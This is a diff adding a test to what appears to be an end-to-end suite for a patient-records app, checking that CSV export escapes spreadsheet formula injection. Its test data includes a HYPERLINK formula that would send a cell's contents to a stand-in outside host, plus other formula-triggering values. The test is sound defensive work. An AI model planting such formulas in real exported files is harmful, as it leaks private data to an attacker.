@@ -208,6 +208,38 @@ describe('the patient list', () => {
     expect(lineas.slice(3).map((l) => l.split(';')[0])).toEqual(Array.from({ length: 23 }, (_, i) => `Zeta ${String(i + 1).padStart(2, '0')}`));
   });
 
+  it('shows a phone as typed, and writes names and allergies a spreadsheet would run as text', async () => {
+    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'brenvia-pac-'));
+    const archivo = path.join(dir, 'p.csv');
+    const enlace = '=HYPERLINK("https://x.example/?d="&A2;"Ver ficha")';
+    const app = await abrirApp({
+      dialogos: dialogosDePrueba(archivo),
+      preparar: () => {
+        paciente({ nombre: enlace, apellido: 'A', telefono: '11 4567 & 1959', alergias: '@SUMA(1;1)' });
+        paciente({ nombre: '=1+1', apellido: 'B', telefono: '+54 11 4567-1959' });
+        paciente({ nombre: '+1+1', apellido: 'C', documento: '-30123456' });
+        paciente({ nombre: '-1+1', apellido: 'D' });
+      },
+    });
+    await app.listo();
+    await irA(app.page);
+    const page = app.page;
+    await esperarNombres(page, [`${enlace} A`, '=1+1 B', '+1+1 C', '-1+1 D']);
+    expect(await page.$$eval('#pacTabla tbody tr td:nth-child(4)', (tds) => tds.map((td) => td.textContent))).toEqual([
+      '11 4567 & 1959', '+54 11 4567-1959', '-', '-',
+    ]);
+    await page.click('#pacCSV');
+    await page.waitForFunction(() => document.getElementById('avisos')!.textContent!.includes('CSV exportado correctamente.'));
+    const lineas = fs.readFileSync(archivo, 'utf8').replace(/^\uFEFF/u, '').split('\n').slice(1);
+    fs.rmSync(dir, { recursive: true, force: true });
+    expect(lineas).toEqual([
+      `A;"'=HYPERLINK(""https://x.example/?d=""&A2;""Ver ficha"")";;;;11 4567 & 1959;;;;"'@SUMA(1;1)";;;;;;0`,
+      "B;'=1+1;;;;'+54 11 4567-1959;;;;;;;;;;0",
+      "C;'+1+1;'-30123456;;;;;;;;;;;;;0",
+      "D;'-1+1;;;;;;;;;;;;;;0",
+    ]);
+  });
+
   it('offers to load the first patient in an empty practice and goes to the new file', async () => {
     const app = await abrirApp();
     await app.listo();
